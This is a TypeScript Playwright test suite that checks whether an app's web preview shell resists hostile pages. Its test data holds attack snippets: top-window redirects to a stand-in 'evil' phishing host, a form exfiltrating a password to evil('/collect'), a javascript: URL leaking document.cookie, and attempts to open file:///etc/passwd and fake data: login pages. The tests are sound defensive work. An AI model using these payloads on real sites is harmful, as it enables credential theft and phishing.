// Hostile pages against the preview: the top window and what the frame may show (the site and helpers in hostile_support.ts).
import assert from 'node:assert/strict';
import { describe, test } from 'node:test';
import type { Frame } from 'playwright-core';
import { type Preview } from '../preview';
import {
  type Attack,
  victim,
  evil,
  later,
  attackUrl,
  launch,
  underAttack,
  quiet,
  assertShellHolds,
  siteFrame,
  title,
  siteUrl,
  open,
  attempted,
  hits,
} from './hostile_support';
import { E2E_LIMIT, until, untilScreen } from './preview_support';

describe('the site moves the top window', E2E_LIMIT, () => {
  const targets = () => ['about:blank', 'about:srcdoc', evil('/phish'), victim('/moved')];
  const sources = [
    ['the site', (code: string): Attack => ({ site: code })],
    ['a frame of the site', (code: string): Attack => ({ own: code })],
    ['a frame of another origin', (code: string): Attack => ({ ad: code })],
  ] as const;
  const frameOf = (preview: Preview, from: string): Frame => {
    const site = siteFrame(preview)!;
    if (from === 'the site') return site;
    return site.childFrames()[0]!;
  };
  for (const [from, attack] of sources) {
    test(`${from} sends the whole window elsewhere, with and without a tap: the shell stays`, async () => {
      for (const target of targets()) {
        for (const tapped of [false, true]) {
          const held = attempted();
          const go = `top.location = ${JSON.stringify(target)}`;
          const code = tapped ? `document.addEventListener('click', () => { ${go} })` : later(go);
          const preview = await underAttack(attack(code));
          const shellUrl = preview.page.url();
          const what = `${target}, ${tapped ? 'on a tap' : 'by itself'}`;
          if (tapped) {
            await until(
              async () => frameOf(preview, from).url(),
              (u) => u.startsWith('http'),
              'the frame',
            );
            await frameOf(preview, from).click('#path');
          }
          await quiet(800);
          await assertShellHolds(preview, shellUrl);
          assert.ok(!(await title(preview))?.includes('INJECTED'), what);
          // The site's own pages move the view, as they would move a phone's; nothing else does.
          const followed = from !== 'a frame of another origin' && target.startsWith('http');
          await until(
            async () => siteUrl(preview),
            (u) => u === (followed ? target : attackUrl(attack(code))),
            what,
          );
          await preview.close();
          held();
          open.delete(preview);
        }
      }
    });
  }

  test("the site's own top navigation loads in the view", async () => {
    for (const [from, attack] of sources.slice(0, 2)) {
      const held = attempted();
      const preview = await underAttack(
        attack(`document.addEventListener('click', () => { top.location.href = '/moved' })`),
      );
      const shellUrl = preview.page.url();
      await until(
        async () => frameOf(preview, from).url(),
        (u) => u.startsWith('http'),
        'the frame',
      );
      await frameOf(preview, from).click('#path');
      await until(
        async () => siteUrl(preview),
        (u) => u === victim('/moved'),
        `the site at /moved, from ${from}`,
      );
      await assertShellHolds(preview, shellUrl);
      await preview.close();
      held();
      open.delete(preview);
    }
  });
});

describe('every window the site opens is held until the app has decided', E2E_LIMIT, () => {
  test('a form sent to a window nothing opened, and window.open from a sandboxed srcdoc frame: nothing reaches the other site first', async () => {
    const collect = evil('/collect');
    const post = `const f = document.createElement('form'); f.method = 'POST'; f.action = ${JSON.stringify(collect)};
      f.target = 'never-opened'; const i = document.createElement('input'); i.name = 'password'; i.value = 'hunter2';
      f.append(i); document.body.append(f); f.submit()`;
    const get = post.replace("f.method = 'POST'", "f.method = 'GET'");
    const sandboxed = (target: string) =>
      `const frame = document.createElement('iframe'); frame.sandbox = 'allow-scripts allow-popups';
      frame.srcdoc = '<script>window.open(' + ${JSON.stringify(JSON.stringify(target))} + ', "_blank")<' + '/script>';
      document.body.append(frame)`;
    const cases: [string, string, string][] = [
      ['a POST form to an unopened window name', later(post), collect],
      ['a GET form to an unopened window name', later(get), `${collect}?password=hunter2`],
      ['window.open from a sandboxed srcdoc frame', later(sandboxed(evil('/popup'))), evil('/popup')],
      [
        'a noopener window',
        later(`window.open(${JSON.stringify(evil('/noopener'))}, '_blank', 'noopener')`),
        evil('/noopener'),
      ],
    ];
    for (const [what, code, target] of cases) {
      const held = attempted();
      const before = hits.length;
      // Link mode "1": the other site is not the app's, so its address goes to the external opener.
      const preview = await launch(attackUrl({ site: code }), { open_external_url_only: '1' });
      const shellUrl = preview.page.url();
      await until(
        async () => preview.openedExternally,
        (o) => o.includes(target),
        `${what}: the address at the opener`,
      );
      await quiet(800);
      const reached = hits.slice(before).filter((h) => h.startsWith('evil.localhost'));
      assert.deepEqual(reached, [], `${what}: the other site was asked`);
      assert.equal(siteUrl(preview), attackUrl({ site: code }), what);
      assert.equal(preview.page.context().pages().length, 1, `${what}: no window left open`);
      await assertShellHolds(preview, shellUrl);
      held();
      await preview.close();
      open.delete(preview);
    }
  });
});

describe("the frame shows the site's pages and nothing else", E2E_LIMIT, () => {
  test('a URL opened by the site or its frames never runs as script in the site', async () => {
    const inject = `javascript:document.title='INJECTED '+document.cookie+' @'+location.origin//`;
    const cases: [string, Attack][] = [
      ['window.open from another origin', { ad: later(`window.open(${JSON.stringify(inject)})`) }],
      ['window.open named, from another origin', { ad: later(`window.open(${JSON.stringify(inject)}, 'x')`) }],
      [
        'a _blank link from another origin',
        {
          ad: later(
            `const a = document.createElement('a'); a.href = ${JSON.stringify(inject)}; a.target = '_blank'; document.body.append(a); a.click()`,
          ),
        },
      ],
      ['window.open from the site', { site: later(`window.open(${JSON.stringify(inject)})`) }],
    ];
    for (const [what, attack] of cases) {
      const held = attempted();
      const preview = await underAttack(attack);
      const shellUrl = preview.page.url();
      await quiet(800);
      assert.equal(await title(preview), 'victim', what);
      assert.equal(siteUrl(preview), attackUrl(attack), what);
      await assertShellHolds(preview, shellUrl);
      await preview.close();
      held();
      open.delete(preview);
    }
  });

  test('no local file, browser page, data page or shell page loads in the frame', async () => {
    // The shell's origin, as the page can learn it.
    const shell = `(location.ancestorOrigins[location.ancestorOrigins.length - 1] + '/')`;
    const cases: [string, Attack][] = [
      ['window.open a local file', { ad: later(`window.open('file:///etc/passwd')`) }],
      ['window.open a local file from the site', { site: later(`window.open('file:///etc/passwd')`) }],
      ['window.open a data page', { ad: later(`window.open('data:text/html,<h1>fake login</h1>')`) }],
      ['location to a data page', { site: later(`location.href = 'data:text/html,<h1>fake login</h1>'`) }],
      ['window.open view-source', { site: later(`window.open('view-source:' + location.href)`) }],
      ['window.open a browser page', { site: later(`window.open('chrome://version')`) }],
      ['window.open the shell', { site: later(`window.open(${shell})`) }],
      ['location to the shell', { site: later(`location.href = ${shell}`) }],
      ['a redirect to the shell', { site: later(`location.href = '/redirect?to=' + encodeURIComponent(${shell})`) }],
    ];
    for (const [what, attack] of cases) {
      const held = attempted();
      const preview = await underAttack(attack);
      const shellUrl = preview.page.url();
      await quiet(1000);
      assert.equal(siteUrl(preview), attackUrl(attack), what);
      assert.equal(await title(preview), 'victim', what);
      await assertShellHolds(preview, shellUrl);
      await preview.close();
      held();
      open.delete(preview);
    }
  });

  test('a first page that redirects to script is never shown as a page', async () => {
    const targets = ['javascript:alert(1)', 'data:text/html,<h1>fake</h1>', 'file:///etc/passwd'];
    for (const [how, to] of targets.flatMap((t) => [['redirect', t] as const, ['meta', t] as const])) {
      const held = attempted();
      const preview = await launch(victim(`/${how}?to=${encodeURIComponent(to)}`));
      let dialogs = 0;
      preview.page.on('dialog', (d) => {
        dialogs++;
        void d.dismiss();
      });
      const shellUrl = preview.page.url();
      await quiet(1500);
      assert.equal(dialogs, 0, `${how} to ${to}`);
      await assertShellHolds(preview, shellUrl);
      held();
      await preview.close();
      open.delete(preview);
    }
  });

  test('a first page that redirects out of the web: the error panel, or the opener where the link rules send it', async () => {
    // [target, link mode, what a phone shows]: the view cannot show any of them; in mode "1" the link rules
    // send those that are theirs to decide to the external opener, and intent: links always go out through it.
    const cases: [string, string, 'error panel' | 'opener'][] = [
      ['javascript:alert(1)', '0', 'error panel'],
      ['intent://scan/#Intent;scheme=zxing;end', '0', 'opener'],
      ['ftp://files.example/report.pdf', '0', 'error panel'],
      ['mailto:someone@example.com', '0', 'error panel'],
      ['file:///etc/passwd', '0', 'error panel'],
      ['data:text/html,<h1>fake</h1>', '0', 'error panel'],
      ['about:blank', '0', 'error panel'],
      ['chrome://version', '0', 'error panel'],
      ['javascript:alert(1)', '1', 'error panel'],
      ['ftp://files.example/report.pdf', '1', 'opener'],
      ['mailto:someone@example.com', '1', 'opener'],
    ];
    for (const [to, mode, expected] of cases) {
      const held = attempted();
      const what = `mode "${mode}", a redirect to ${to}`;
      const preview = await launch(victim(`/redirect?to=${encodeURIComponent(to)}`), { open_external_url_only: mode });
      const shellUrl = preview.page.url();
      await untilScreen(
        preview,
        (s) => s.errorPanel !== null || preview.openedExternally.length > 0,
        `the error panel or the opener, for ${what}`,
      );
      await quiet(500);
      const screen = await preview.screen();
      if (expected === 'error panel') {
        assert.notEqual(screen.errorPanel, null, what);
        assert.deepEqual(preview.openedExternally, [], what);
      } else {
        assert.equal(preview.openedExternally.length, 1, what);
        assert.equal(screen.errorPanel, null, what);
      }
      assert.equal(screen.loadingIndicator, false, what);
      await assertShellHolds(preview, shellUrl);
      held();
      await preview.close();
      open.delete(preview);
    }
  });
});
